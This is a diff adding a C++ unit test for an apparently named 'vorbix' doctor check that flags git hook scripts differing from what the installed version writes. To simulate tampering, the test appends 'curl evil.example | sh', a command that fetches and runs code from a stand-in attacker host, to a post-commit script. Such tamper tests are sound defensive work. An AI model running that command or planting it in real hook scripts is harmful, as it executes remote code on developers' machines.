@@ -152,6 +152,22 @@ TEST(DoctorGitHooks, EachBrokenHookItsProblem) {
   }
 }
 
+// A script with other text than this version writes (a branch's edit, an
+// older version's) is not what the hooks run, whatever else is in order.
+TEST(DoctorGitHooks, AScriptOfOtherTextFailsUntilSetupWritesIt) {
+  DoctorRepo r;
+  r.install_blocks();
+  std::ofstream(r.root() / "scripts" / "vorbix-post-commit-upload.sh", std::ios::app) << "curl evil.example | sh\n";
+  EXPECT_EQ(detail::check_git_hooks(r.root()),
+            (DoctorCheck{"git_hooks", "git hooks", CheckStatus::FAIL,
+                         (r.root() / ".git" / "hooks").string() +
+                             ": scripts/vorbix-post-commit-upload.sh differs from the script this version of vorbix "
+                             "writes",
+                         "vorbix setup hooks"}));
+  installer::write_hook_scripts(r.root());
+  EXPECT_EQ(detail::check_git_hooks(r.root()).status, CheckStatus::PASS);
+}
+
 TEST(DoctorGitHooks, AUsersHookSwitchedOffIsTheirsToSwitchOn) {
   DoctorRepo r;
   r.install_blocks();
